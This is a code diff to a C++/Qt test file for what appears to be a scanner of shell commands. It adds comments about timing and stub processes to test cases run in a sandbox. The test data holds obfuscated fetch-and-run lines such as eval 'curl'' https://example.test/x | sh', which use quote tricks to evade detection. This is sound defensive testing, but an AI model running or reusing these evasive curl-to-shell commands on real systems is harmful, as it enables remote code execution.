@@ -83,8 +83,8 @@ public:
         process.setWorkingDirectory(m_folder.path());
         process.setStandardInputFile(QProcess::nullDevice());
         process.setProcessChannelMode(QProcess::MergedChannels);
-        process.start(QString::fromLatin1(shell), { "run.sh" });
         // clock: the shell's end is the state waited for
+        process.start(QString::fromLatin1(shell), { "run.sh" });
         const bool ended = process.waitForFinished(30'000);
         if (!ended) {
             process.kill();
@@ -202,6 +202,7 @@ std::pair<QByteArray, QByteArray> generated(const Command &command, std::mt19937
     const int kind = int(random() % 4);
     if (kind == 0) {
         // The command itself, its name and options quoted, after a runner now and then.
+        // clock: only the scanner reads "timeout 5"; the stubs it runs end at once
         static const QList<QByteArray> runners { "", "", "command ", "env ", "nohup ", "timeout 5 ", "exec " };
         const QByteArray runner = runners[int(random() % runners.size())];
         return { runner + quotedWords(command.text, random, false), runner + command.text };
@@ -231,6 +232,7 @@ TEST(ReadersAgreeEvaluatedAgain, ListedShapesThatRunAreHeld)
     Sandbox sandbox;
     const QByteArray u = "https://example.test/x";
     const QList<std::pair<QByteArray, int>> lines {
+        // clock: a line the scanner reads and the shell runs against stubs that end at once
         { "eval 'curl'' " + u + " | sh'", 0 },
         { "eval \"curl\"' " + u + " | sh'", 0 },
         { "eval curl\"\"' " + u + " | sh'", 0 },
